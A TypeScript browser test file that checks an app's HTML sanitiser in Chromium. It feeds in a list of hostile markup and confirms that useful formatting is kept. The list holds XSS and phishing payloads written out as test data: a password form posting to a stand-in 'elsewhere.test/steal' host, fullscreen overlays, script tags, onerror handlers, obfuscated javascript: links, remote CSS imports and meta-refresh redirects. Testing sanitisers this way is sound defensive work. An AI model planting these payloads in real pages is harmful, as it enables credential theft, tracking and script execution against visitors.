/**
 * The rich-text sanitiser in Chromium: hostile texts, each shown harmless, and
 * the formatting that descriptions use kept.
 */
import { build } from 'esbuild';
import { resolve } from 'node:path';
import type { Browser, Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, test } from 'vitest';
import { launchBrowser } from './harness';

let browser: Browser;
/**
 * One page serves all the tests; show replaces the content of #out each time, so a text does not
 * meet the markup of the one before.
 */
let page: Page;
/**
 * Filled by the listener set up in beforeAll and emptied at the start of each hostile case.
 */
const requests: string[] = [];

beforeAll(async () => {
  // Bundles the sanitiser in memory as a plain script that sets the global lumoSanitize, the name
  // show calls in the page. This way the module runs against Chromium's own HTML parser and
  // styles.
  const bundle = await build({
    entryPoints: [resolve('src/shell/sanitize.ts')],
    bundle: true,
    write: false,
    format: 'iife',
    globalName: 'lumoSanitize',
    platform: 'browser',
    target: 'es2022',
  });
  browser = await launchBrowser();
  page = await browser.newPage({ viewport: { width: 390, height: 844 } });
  // Addresses with data: and about: are left out because they do not go over the network.
  page.on('request', (r) => {
    if (!r.url().startsWith('data:') && !r.url().startsWith('about:')) requests.push(r.url());
  });
  await page.setContent('<!doctype html><html><body><main id="out"></main></body></html>');
  await page.addScriptTag({ content: bundle.outputFiles[0]!.text });
});
afterAll(async () => {
  await browser?.close();
});

/**
 * What is measured after a text has been shown. For a hostile text each count has to be 0, each
 * list empty and each flag false.
 */
interface Shown {
  html: string;
  controls: number;
  placed: string[];
  styleSheets: number;
  frames: number;
  handlers: string[];
  remoteStyles: number;
  coversCentre: boolean;
  appHooks: number;
  ran: boolean;
}

/** Sanitises in the page, shows the result and reports what a visitor would meet. */
async function show(dirty: string): Promise<Shown> {
  return page.evaluate(async (text) => {
    const w = window as unknown as { lumoSanitize: { sanitizeHtml(h: string): string }; __ran?: boolean };
    const out = document.getElementById('out')!;
    out.innerHTML = w.lumoSanitize.sanitizeHtml(text);
    await new Promise((r) => setTimeout(r, 50));
    const all = [...out.querySelectorAll('*')];
    const centre = document.elementFromPoint(195, 422);
    return {
      html: out.innerHTML,
      controls: out.querySelectorAll('form, input, button, select, textarea, option, label, fieldset').length,
      placed: all.map((e) => getComputedStyle(e).position).filter((p) => p !== 'static' && p !== 'relative'),
      styleSheets: out.querySelectorAll('style, link').length,
      frames: out.querySelectorAll('iframe, frame, object, embed, video, audio').length,
      handlers: all
        .flatMap((e) => [...e.attributes].map((a) => a.name))
        .filter((n) => n.startsWith('on') || n === 'formaction' || n === 'action'),
      remoteStyles: all.filter((e) => /url\(/i.test(e.getAttribute('style') ?? '')).length,
      appHooks: all.filter((e) => e.hasAttribute('class') || e.hasAttribute('id')).length,
      coversCentre: !!centre && centre !== out && out.contains(centre) && getComputedStyle(centre).position !== 'static',
      ran: w.__ran === true,
    };
  }, dirty);
}

const HOSTILE: [string, string][] = [
  [
    'a password form sent elsewhere',
    '<form action="http://elsewhere.test/steal" method="post"><p>Accedi</p><input type="password" name="pw"><button>OK</button></form>',
  ],
  [
    'controls outside a form',
    '<input name="card" form="f"><select><option>1</option></select><textarea>t</textarea><button formaction="http://elsewhere.test/">Go</button>',
  ],
  [
    'a fixed overlay over the whole screen',
    '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#fff">Sessione scaduta</div>',
  ],
  ['an absolute overlay', '<p style="position: absolute; inset: 0; background: red">x</p>'],
  ['a sticky box and a transform', '<div style="position:sticky;top:0;transform:scale(50)">x</div>'],
  [
    'an overlay written with odd case and escapes',
    '<div style="POSITION : FIXED ; inset:0">x</div><div style="posi\\tion:fixed;inset:0">y</div>',
  ],
  ['a remote picture through a style', '<p style="background-image:url(http://elsewhere.test/track.png); color: red">x</p>'],
  ['a style sheet with a remote import', '<style>@import url(http://elsewhere.test/evil.css); body { display: none }</style><p>x</p>'],
  ['a linked style sheet', '<link rel="stylesheet" href="http://elsewhere.test/evil.css"><p>x</p>'],
  ['the app’s own page class', '<div class="ion-page" id="app">x</div>'],
  [
    'a frame and an object',
    '<iframe src="http://elsewhere.test/"></iframe><object data="http://elsewhere.test/x.swf"></object><embed src="http://elsewhere.test/x">',
  ],
  [
    'media that plays by itself',
    '<video autoplay src="http://elsewhere.test/v.mp4"></video><audio autoplay src="http://elsewhere.test/a.mp3"></audio>',
  ],
  [
    'a script and handlers',
    '<script>window.__ran = true</script><img src="x" onerror="window.__ran = true"><p onclick="window.__ran = true">x</p>',
  ],
  ['a script address', '<a href="javascript:window.__ran=true">x</a><a href=" jav&#x09;ascript:window.__ran=true">y</a>'],
  [
    'an SVG with a script',
    '<svg><script>window.__ran = true</script><foreignObject><form action="http://elsewhere.test/"><input></form></foreignObject></svg>',
  ],
  ['a base address for the page', '<base href="http://elsewhere.test/"><meta http-equiv="refresh" content="0;url=http://elsewhere.test/">'],
];

describe('rich text', () => {
  test.each(HOSTILE)('%s is shown harmless', async (_what, dirty) => {
    // Emptied in place, because the listener pushes into this very array.
    requests.length = 0;
    const s = await show(dirty);
    // The sanitised markup is passed as the message, so a failing check shows what was left in.
    expect(s.controls, s.html).toBe(0);
    expect(s.placed, s.html).toEqual([]);
    expect(s.styleSheets, s.html).toBe(0);
    expect(s.frames, s.html).toBe(0);
    expect(s.handlers, s.html).toEqual([]);
    expect(s.remoteStyles, s.html).toBe(0);
    expect(s.coversCentre, s.html).toBe(false);
    expect(s.appHooks, s.html).toBe(0);
    expect(s.ran).toBe(false);
    // Holds for every way of loading at once: picture, style, frame or media, whichever element
    // asked for it.
    expect(requests.filter((u) => u.includes('elsewhere.test'))).toEqual([]);
  });

  test('what descriptions use is kept: paragraphs, emphasis, lists, links (opened beside the app), colours and alignment', async () => {
    const s = await show(
      '<h3>Storia</h3><p style="text-align: center; color: #c8102e">Il <strong>museo</strong> <em>nuovo</em> e <u>altro</u>.</p>' +
        '<ul><li>uno</li><li>due</li></ul><blockquote>cit.</blockquote><a href="https://example.org/x">sito</a><br><table><tr><td>a</td></tr></table>',
    );
    expect(s.html).toContain('<h3>Storia</h3>');
    // The style attribute has to come back character for character, with the same properties in
    // the same order.
    expect(s.html).toContain('<p style="text-align: center; color: #c8102e">');
    expect(s.html).toContain('<strong>museo</strong> <em>nuovo</em> e <u>altro</u>');
    expect(s.html).toContain('<ul><li>uno</li><li>due</li></ul>');
    expect(s.html).toContain('<blockquote>cit.</blockquote>');
    // The input link has neither target nor rel; both are added by the sanitiser.
    expect(s.html).toContain('<a href="https://example.org/x" target="_blank" rel="noopener noreferrer">sito</a>');
    // Only the cell is compared, because the HTML parser puts a tbody around the row and the table
    // would not read as it was written.
    expect(s.html).toContain('<td>a</td>');
  });

  test('a form keeps its text, without the form', async () => {
    const s = await show('<form action="http://elsewhere.test/"><p>Orari: 9-18</p><label>Nome <input></label></form>');
    expect(s.html).toContain('<p>Orari: 9-18</p>');
    // Left without a closing bracket so that it matches a form tag with or without attributes.
    expect(s.html).not.toContain('<form');
  });
});
